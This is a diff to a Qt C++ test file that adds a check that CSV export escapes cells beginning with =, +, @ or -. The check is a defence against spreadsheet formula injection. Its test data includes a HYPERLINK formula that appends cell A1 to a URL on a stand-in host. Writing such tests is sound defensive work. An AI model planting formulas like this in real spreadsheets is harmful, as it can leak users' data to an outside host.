@@ -15,6 +15,7 @@ class TestTableReader : public QObject {
 
 private slots:
     void ourOwnWorkbook();
+    void csvExportKeepsFormulasAsText();
     void openpyxlWorkbook();
     void sharedStringsAndFirstSheet();
     void refusals_data();
@@ -68,6 +69,35 @@ void TestTableReader::ourOwnWorkbook()
     QCOMPARE(csvRows.size(), 3);
     QCOMPARE(csvRows[2].value(0), QStringLiteral("Línea;con \"comillas\""));
     QCOMPARE(csvRows[1].value(0), QStringLiteral("Peña, José"));
+}
+
+// A name typed as a formula stays text when the export is opened in a spreadsheet; amounts,
+// negative ones included, stay numbers.
+void TestTableReader::csvExportKeepsFormulasAsText()
+{
+    TestCompany company;
+    Dataset ds;
+    ds.setDatabase(company.db());
+    ds.setReadOnly(true);
+    ds.setSql(QStringLiteral("SELECT '=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")' AS nombre, -3.5 AS monto"
+                             " UNION ALL SELECT '+1-2', 4 UNION ALL SELECT '@SUMA(A1)', 0 UNION ALL SELECT '-', 1"
+                             " UNION ALL SELECT 'Pérez', 2"));
+    ds.open();
+    const QString path = m_dir.filePath(QStringLiteral("formulas.csv"));
+    exportDatasetCsv(path, ds);
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    const QByteArray bytes = file.readAll();
+    for (const char *line : {"\r\n\"'=HYPERLINK(", "\r\n'+1-2;4\r\n", "\r\n'@SUMA(A1);0\r\n", "\r\n'-;1\r\n", "\r\nP\xe9rez;2\r\n",
+                             ";-3.5\r\n"})
+        QVERIFY2(bytes.contains(line), line);
+    // Read back, the texts are as typed.
+    QCOMPARE(readCsv(path), QList<QStringList>({{QStringLiteral("nombre"), QStringLiteral("monto")},
+                                                {QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"ver\")"), QStringLiteral("-3.5")},
+                                                {QStringLiteral("+1-2"), QStringLiteral("4")},
+                                                {QStringLiteral("@SUMA(A1)"), QStringLiteral("0")},
+                                                {QStringLiteral("-"), QStringLiteral("1")},
+                                                {QStringLiteral("Pérez"), QStringLiteral("2")}}));
 }
 
 void TestTableReader::openpyxlWorkbook()
